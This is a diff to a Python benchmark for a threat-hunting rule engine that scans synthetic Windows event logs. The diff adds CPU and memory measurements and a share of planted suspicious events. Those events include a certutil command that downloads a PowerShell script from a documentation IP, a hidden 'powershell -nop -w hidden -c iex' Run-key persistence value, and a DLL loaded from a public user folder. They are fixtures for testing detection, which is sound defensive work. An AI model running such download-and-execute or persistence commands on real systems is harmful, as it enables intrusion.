@@ -12,11 +12,17 @@ then times, in the same run:
   or --separate N of them scaled up to the rule count);
 * one path-regex scan (`filter_events` with one path pattern), the floor.
 
-Memory: the one-pass hunt runs again in a child process on a log a tenth of
-the size and on the full log; their peak resident sizes after the hunt, less
-the size after loading the rules, should be about the same.
+Memory: the native pass and the one-pass hunt run again in a child process on
+a log a tenth of the size and on the full log; the peak resident size of each
+beyond the size before it should not grow with the events (the hunt's hits,
+its output, do).
+
+About 0.3% of the events are suspicious ones that some rules report
+(--dilution sets the share); CPU time is printed beside wall time, and every
+figure again with one thread.
 
     PYTHONPATH=src python3 bench/bench_hunt.py [--events N] [--rules N] [--separate N] [--threads N]
+                                               [--repeat N] [--dilution N]
 """
 
 from __future__ import annotations
@@ -25,7 +31,6 @@ import argparse
 import json
 import os
 import random
-import resource
 import subprocess
 import sys
 import tempfile
@@ -79,9 +84,30 @@ def hunt_templates(pvoid: int) -> list[EventTemplate]:
     ]
 
 
-def write_log(path: Path, n: int) -> None:
+def hit_templates(pvoid: int) -> list[EventTemplate]:
+    """Suspicious events that some generated rules report."""
+    run = "\\REGISTRY\\MACHINE\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\\svc"
+    return [
+        EventTemplate(event_class=EVENT_CLASS_PROCESS, operation=dp.OP_PROCESS_CREATE,
+                      details=dp.process_create(7100, "C:\\Windows\\System32\\certutil.exe",
+                                                "certutil -urlcache -f http://203.0.113.9/a.ps1 a.ps1")),
+        EventTemplate(event_class=EVENT_CLASS_FILE_SYSTEM, operation=dfs.OP_CREATE_FILE,
+                      details=dfs.fs_detail(pvoid == 8, io=dfs.create_file_io(pvoid == 8, disposition=2),
+                                            path="C:\\Users\\Public\\Downloads\\stage.ps1",
+                                            tail=dfs.create_file_tail(0x40000000))),
+        EventTemplate(event_class=EVENT_CLASS_REGISTRY, operation=dr.OP_REG_SET_VALUE,
+                      details=dr.set_value(run, dr.REG_SZ,
+                                           "powershell -nop -w hidden -c iex\0".encode("utf-16le"))),
+        EventTemplate(event_class=EVENT_CLASS_PROCESS, operation=dp.OP_LOAD_IMAGE,
+                      details=dp.load_image(pvoid, 0x10000, 0x1000, "C:\\Users\\Public\\rundll32.dll")),
+    ]
+
+
+def write_log(path: Path, n: int, dilution: int = 100) -> None:
+    """The usual mix repeated `dilution` times per suspicious event template (100: about 0.3% of the events
+    are suspicious)."""
     w = mix_writer(True)
-    write_bulk(path, n, mix_templates(8) + hunt_templates(8), writer=w,
+    write_bulk(path, n, (mix_templates(8) + hunt_templates(8)) * dilution + hit_templates(8), writer=w,
                process_indices=[1, 2, 3, 4, 5, 6, 7], tids=[100, 101, 102])
 
 
@@ -134,23 +160,46 @@ def generate_rules(n: int, seed: int = 19) -> list[str]:
     return texts
 
 
-def best(fn, repeat: int) -> float:
+def best(fn, repeat: int) -> tuple[float, float]:
+    """The fastest of `repeat` runs after a warm-up: (wall seconds, CPU seconds of all threads)."""
     fn()  # warm-up: page faults of the mapping
     times = []
     for _ in range(repeat):
-        t0 = time.perf_counter()
+        t0, c0 = time.perf_counter(), time.process_time()
         fn()
-        times.append(time.perf_counter() - t0)
+        times.append((time.perf_counter() - t0, time.process_time() - c0))
     return min(times)
 
 
+def _status_kib(key: str) -> int:
+    with open("/proc/self/status") as f:
+        for line in f:
+            if line.startswith(key + ":"):
+                return int(line.split()[1])
+    return 0
+
+
+def _reset_peak() -> None:
+    with open("/proc/self/clear_refs", "w") as f:
+        f.write("5")  # the peak resident size starts again from the current one
+
+
 def child_memory(log: str, rules_dir: str, threads: int) -> None:
+    """Peak resident size beyond the size before, of the native pass and of the whole hunt."""
     reader = _tavik_core.VeskoReaderCore(log)
     rules, _ = H.load_rules([rules_dir])
-    before = resource.getrusage(resource.RUSAGE_SELF).ru_maxrss
-    hits = H.hunt(reader, rules)
-    after = resource.getrusage(resource.RUSAGE_SELF).ru_maxrss
-    print(json.dumps({"before_kib": before, "after_kib": after, "hits": len(hits)}))
+    trees = [r.tree for r in rules]
+    # A first pass maps in the pages of the log it reads (file pages count as
+    # resident); the measured pass then shows what the scan itself holds.
+    reader.filter_events_multi(trees, 0, threads)
+    before = _status_kib("VmRSS")
+    _reset_peak()
+    reader.filter_events_multi(trees, 0, threads)
+    native = _status_kib("VmHWM") - before
+    before = _status_kib("VmRSS")
+    _reset_peak()
+    hits = H.hunt(reader, rules, num_threads=threads)
+    print(json.dumps({"native_kib": native, "hunt_kib": _status_kib("VmHWM") - before, "hits": len(hits)}))
 
 
 def main() -> None:
@@ -160,6 +209,8 @@ def main() -> None:
     ap.add_argument("--separate", type=int, default=0, help="time only this many separate scans (0: all)")
     ap.add_argument("--threads", type=int, default=0)
     ap.add_argument("--repeat", type=int, default=3)
+    ap.add_argument("--dilution", type=int, default=100,
+                    help="copies of the usual mix per suspicious event template (smaller: more hits)")
     ap.add_argument("--child-memory", nargs=2, help=argparse.SUPPRESS)
     args = ap.parse_args()
     if args.child_memory:
@@ -169,8 +220,8 @@ def main() -> None:
     print(f"load average at start: {os.getloadavg()[0]:.2f}")
     with tempfile.TemporaryDirectory() as tmp:
         log, small = Path(tmp) / "hunt.pml", Path(tmp) / "hunt-small.pml"
-        write_log(log, args.events)
-        write_log(small, max(args.events // 10, 1))
+        write_log(log, args.events, args.dilution)
+        write_log(small, max(args.events // 10, 1), args.dilution)
         rules_dir = Path(tmp) / "rules"
         rules_dir.mkdir()
         for i, text in enumerate(generate_rules(args.rules)):
@@ -185,24 +236,41 @@ def main() -> None:
               f"threads={args.threads or 'all'}")
 
         hits: list = []
+        candidates: list = []
 
-        def one_pass() -> None:
-            hits[:] = H.hunt(reader, rules)
+        def row(label: str, wall: float, cpu: float, note: str = "") -> None:
+            print(f"{label:52s} {wall:8.3f} s wall {cpu:8.3f} s CPU   {note}")
 
-        multi_s = best(one_pass, args.repeat)
-        native_s = best(lambda: reader.filter_events_multi(trees, 0, args.threads), args.repeat)
-        sample = trees if not args.separate else trees[: args.separate]
-        t0 = time.perf_counter()
-        separate = [reader.filter_events(t, 0, args.threads) for t in sample]
-        separate_s = (time.perf_counter() - t0) * len(trees) / len(sample)
-        assert separate == reader.filter_events_multi(sample, 0, args.threads)
-        path_s = best(lambda: reader.filter_events(["path", "regex", "\\\\evil[0-9]*\\.exe$"], 0, args.threads),
-                      args.repeat)
-        print(f"{'one-pass hunt (native pass + exact check)':48s} {multi_s:8.3f} s   {len(hits)} hits")
-        print(f"{'  of which the native pass':48s} {native_s:8.3f} s")
-        label = f"{len(trees)} separate filter_events" + (f" (from {len(sample)})" if args.separate else "")
-        print(f"{label:48s} {separate_s:8.3f} s   one pass is {separate_s / multi_s:.1f}x faster")
-        print(f"{'one path-regex scan (floor)':48s} {path_s:8.3f} s   one pass is {multi_s / path_s:.1f}x of it")
+        thread_counts = [args.threads] if args.threads == 1 else [args.threads, 1]
+        for threads in thread_counts:
+            print(f"-- threads={threads or 'all'}")
+
+            def one_pass() -> None:
+                hits[:] = H.hunt(reader, rules, num_threads=threads)
+
+            def native() -> None:
+                candidates[:] = reader.filter_events_multi(trees, 0, threads)
+
+            multi = best(one_pass, args.repeat)
+            nat = best(native, args.repeat)
+            pairs = sum(map(len, candidates))
+            distinct = len({i for c in candidates for i in c})
+            row("one-pass hunt (tavik.hunt.hunt)", *multi, f"{len(hits)} hits")
+            row("  native pass (filter_events_multi)", *nat, f"{pairs} (rule, event) candidates, {distinct} events")
+            row("  Python: read, project, exact check", multi[0] - nat[0], multi[1] - nat[1],
+                f"{(multi[1] - nat[1]) / max(len(hits), 1) * 1e6:.1f} us CPU per hit")
+            sample = trees if not args.separate else trees[: args.separate]
+            t0, c0 = time.perf_counter(), time.process_time()
+            separate = [reader.filter_events(t, 0, threads) for t in sample]
+            scale = len(trees) / len(sample)
+            sep = ((time.perf_counter() - t0) * scale, (time.process_time() - c0) * scale)
+            assert separate == reader.filter_events_multi(sample, 0, threads)
+            path = best(lambda: reader.filter_events(["path", "regex", "\\\\evil[0-9]*\\.exe$"], 0, threads),
+                        args.repeat)
+            label = f"{len(trees)} separate filter_events" + (f" (from {len(sample)})" if args.separate else "")
+            row(label, *sep, f"one pass is {sep[0] / multi[0]:.1f}x faster (CPU {sep[1] / multi[1]:.1f}x)")
+            row("one path-regex scan (floor)", *path,
+                f"one pass is {multi[0] / path[0]:.1f}x of it (CPU {multi[1] / path[1]:.1f}x)")
 
         peaks = []
         for f in (small, log):
@@ -210,10 +278,12 @@ def main() -> None:
                                   str(rules_dir)], capture_output=True, text=True, check=True,
                                  env={**os.environ, "PYTHONPATH": str(ROOT / "src") + os.pathsep
                                       + os.environ.get("PYTHONPATH", "")})
-            m = json.loads(out.stdout.splitlines()[-1])
-            peaks.append(m["after_kib"] - m["before_kib"])
-        print(f"peak memory of the hunt beyond the loaded rules: {peaks[0] / 1024:.1f} MiB on "
-              f"{max(args.events // 10, 1):,} events, {peaks[1] / 1024:.1f} MiB on {args.events:,}")
+            peaks.append(json.loads(out.stdout.splitlines()[-1]))
+        sizes = [max(args.events // 10, 1), args.events]
+        print("peak memory beyond the size before, native pass: " + ", ".join(
+            f"{p['native_kib'] / 1024:.1f} MiB on {n:,} events" for p, n in zip(peaks, sizes)))
+        print("peak memory beyond the size before, whole hunt:  " + ", ".join(
+            f"{p['hunt_kib'] / 1024:.1f} MiB on {n:,} events ({p['hits']} hits)" for p, n in zip(peaks, sizes)))
         reader.close()
     print(f"load average at end: {os.getloadavg()[0]:.2f}")
 
